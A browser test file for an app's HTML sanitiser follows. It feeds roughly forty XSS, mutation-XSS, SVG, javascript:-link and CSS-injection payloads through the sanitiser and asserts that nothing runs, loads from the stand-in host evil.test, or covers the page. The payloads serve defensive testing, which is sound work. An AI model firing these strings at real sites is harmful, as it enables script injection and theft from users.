import { afterAll, describe, expect, it } from "vitest";
import { type AppSession, closeBrowser, openApp } from "./harness";

afterAll(() => closeBrowser());

type Demo = {
  nav: { stack: Array<{ name: string; arguments?: unknown }> };
  sanitizeHtml(html: string): string;
  showRulesDialog(title: string, html: string): void;
};
declare const window: Window & { __demo: Demo; __violations: string[] };

/** Each payload tries to run script, load from evil.test, or cover the app. */
const payloads: Array<[string, string]> = [
  ["script", "<script>alert(1)</script>"],
  ["script", '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
  ["script", '<object data="javascript:alert(1)"></object><embed src="https://evil.test/a.swf">'],
  ["script", '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">'],
  ["script", '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
  ["script", "<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>"],
  ["event handler", "<img src=x onerror=alert(1)>"],
  ["event handler", "<p onclick=alert(1) onmouseover=alert(1)>tap</p>"],
  ["event handler", "<details open ontoggle=alert(1)>x</details>"],
  ["event handler", "<video><source onerror=alert(1)></video>"],
  ["event handler", "<body onload=alert(1)>"],
  ["css", '<div style="posit\\69on:fixed;inset:0;background-color:red">cover</div>'],
  ["css", '<div style="position:/**/absolute;top:0;left:0;width:100%">cover</div>'],
  ["css", '<div style="background:u\\72l(https://evil.test/a.png)">x</div>'],
  ["css", '<div style="background:\\75\\72\\6c(https://evil.test/b.png)">x</div>'],
  ["css", "<div style=\"background-image:image-set('https://evil.test/c.png' 1x)\">x</div>"],
  ["css", '<div style="background-color:red;background-image:url(https://evil.test/d.png)">x</div>'],
  ["css", '<ul style="list-style-image:url(https://evil.test/e.png)"><li>x</li></ul>'],
  ["css", '<div style="border:4px solid;border-image:url(https://evil.test/f.png) 30">x</div>'],
  [
    "css",
    '<div style="cursor:url(https://evil.test/g.cur),auto;-webkit-mask-image:url(https://evil.test/h.png)">x</div>',
  ],
  ["css", '<div style="filter:url(https://evil.test/i.svg#f);transform:scale(40)">x</div>'],
  ["css", '<div style="margin-top:-600px;z-index:9999">x</div>'],
  ["css", "<style>@import url(https://evil.test/j.css); *{position:fixed}</style>"],
  ["css", '<link rel="stylesheet" href="https://evil.test/k.css">'],
  ["svg", "<svg onload=alert(1)><circle r=5 /></svg>"],
  ["svg", '<svg><image href="https://evil.test/l.png" /></svg>'],
  ["svg", '<svg><a xlink:href="javascript:alert(1)"><text y="10">x</text></a></svg>'],
  ["svg", "<svg><animate onbegin=alert(1) attributeName=x dur=1s /></svg>"],
  ["svg", "<svg><foreignObject><img src=x onerror=alert(1)></foreignObject></svg>"],
  ["svg", '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">'],
  ["link", '<a href="javascript:alert(1)">x</a>'],
  ["link", '<a href="&#106;avascript:alert(1)">x</a>'],
  ["link", '<a href="java&#x09;script:alert(1)">x</a>'],
  ["link", '<a href="data:text/html,<script>alert(1)</script>">x</a>'],
  ["link", '<a href="//evil.test/m">x</a>'],
  ["link", '<a href="intent://scan#Intent;scheme=zxing;end">x</a>'],
  ["link", '<base href="https://evil.test/"><a href="n">x</a>'],
  ["link", '<form action="https://evil.test/o"><input name="p"><button>go</button></form>'],
];

let app: AppSession;
const outside: string[] = [];
const dialogs: string[] = [];
const policyErrors: string[] = [];

async function openTabs(): Promise<AppSession> {
  const session = await openApp({ prefs: { splash: true, tip: true, openNoticeTime: Date.now() } });
  const { page } = session;
  page.on("dialog", (d) => {
    dialogs.push(d.message());
    void d.dismiss();
  });
  page.on("console", (m) => {
    if (/Content Security Policy/i.test(m.text())) policyErrors.push(m.text());
  });
  await page.route(/evil\.test|sentinel\.test/, (route) => {
    outside.push(route.request().url());
    void route.abort();
  });
  await page.locator('[data-route="/app_main"]').waitFor();
  await page.waitForFunction(() => Boolean(window.__demo?.sanitizeHtml));
  // the app itself starts and shows its feed under the page's security policy
  await page.locator('[data-testid="home-banners"] img').first().waitFor();
  expect(policyErrors).toEqual([]);
  await page.evaluate(() => {
    window.__violations = [];
    document.addEventListener("securitypolicyviolation", (e) =>
      window.__violations.push(`${e.violatedDirective} ${e.sourceFile}:${e.lineNumber}`),
    );
  });
  return session;
}

describe("server HTML in Chromium", () => {
  afterAll(() => app?.close());

  it.each(payloads)(
    "%s payload runs nothing, loads nothing, covers nothing and logs nothing: %s",
    async (_kind, payload) => {
      app ??= await openTabs();
      const { page } = app;
      outside.length = 0;
      dialogs.length = 0;
      policyErrors.length = 0;
      const found = await page.evaluate((html) => {
        const box = document.createElement("div");
        box.id = "payload-box";
        box.innerHTML = window.__demo.sanitizeHtml(html);
        document.body.append(box);
        const problems: string[] = [];
        for (const el of Array.from(box.querySelectorAll("*"))) {
          const tag = el.tagName.toLowerCase();
          if (/^(script|iframe|object|embed|meta|base|link|style|form|input|button|svg|math|noscript)$/.test(tag))
            problems.push(`tag ${tag}`);
          for (const attr of Array.from(el.attributes))
            if (attr.name.startsWith("on") || attr.name === "srcdoc") problems.push(`attribute ${attr.name}`);
          const href = el.getAttribute("href");
          if (href !== null && !/^(https?:\/\/[^/]|\/[^/\\])/i.test(href)) problems.push(`href ${href}`);
          const css = getComputedStyle(el);
          // a video's sources are never drawn, so they have no style to check
          if (el.closest("video") && el.tagName === "SOURCE") continue;
          if (css.position !== "static") problems.push(`position ${css.position}`);
          if (css.transform !== "none") problems.push(`transform ${css.transform}`);
          if (css.backgroundImage !== "none") problems.push(`background ${css.backgroundImage}`);
          if (Number.parseFloat(css.marginTop) < 0) problems.push(`margin ${css.marginTop}`);
        }
        return problems;
      }, payload);
      // a picture the test adds itself: once its request is seen, any earlier fetch of the payload has been too
      const sentinel = page.waitForRequest(/sentinel\.test/);
      await page.evaluate(() => {
        const img = new Image();
        img.src = `https://sentinel.test/${Date.now()}.png`;
        document.getElementById("payload-box")?.append(img);
        return new Promise((ok) => requestAnimationFrame(() => requestAnimationFrame(ok)));
      });
      await sentinel;
      await page.evaluate(() => document.getElementById("payload-box")?.remove());
      expect(found).toEqual([]);
      expect(outside.filter((u) => u.includes("evil.test"))).toEqual([]);
      expect(dialogs).toEqual([]);
      // sanitising parses the payload where the page's security policy has nothing to refuse, so a real violation stands out
      expect(await page.evaluate(() => window.__violations.splice(0))).toEqual([]);
      expect(policyErrors).toEqual([]);
    },
  );

  it("keeps a rules text's look and keeps link taps inside the app under the page's security policy", async () => {
    app ??= await openTabs();
    const { page } = app;
    const start = page.url();
    policyErrors.length = 0;
    await page.evaluate(() =>
      window.__demo.showRulesDialog(
        "规则",
        '<p style="color: rgb(255, 0, 0); font-weight: 700">第一条</p>' +
          '<p><a href="https://h5.example.com/a">活动页</a> <a href="/box/search">去搜索</a> ' +
          '<a href="javascript:alert(1)">坏链接</a></p>',
      ),
    );
    const sheet = page.getByTestId("rules-dialog");
    await sheet.getByText("第一条").waitFor();
    expect(await sheet.getByText("第一条").evaluate((el) => getComputedStyle(el).fontWeight)).toBe("700");

    await sheet.getByText("坏链接").tap();
    await sheet.getByText("活动页").tap();
    await page.waitForFunction(() => window.__demo.nav.stack.at(-1)?.name === "/web");
    expect(await page.evaluate(() => window.__demo.nav.stack.at(-1)?.arguments)).toEqual({
      url: "https://h5.example.com/a",
      title: "活动页",
    });
    expect(page.url()).toBe(start);
    expect(dialogs).toEqual([]);
    expect(policyErrors).toEqual([]);
  });
});
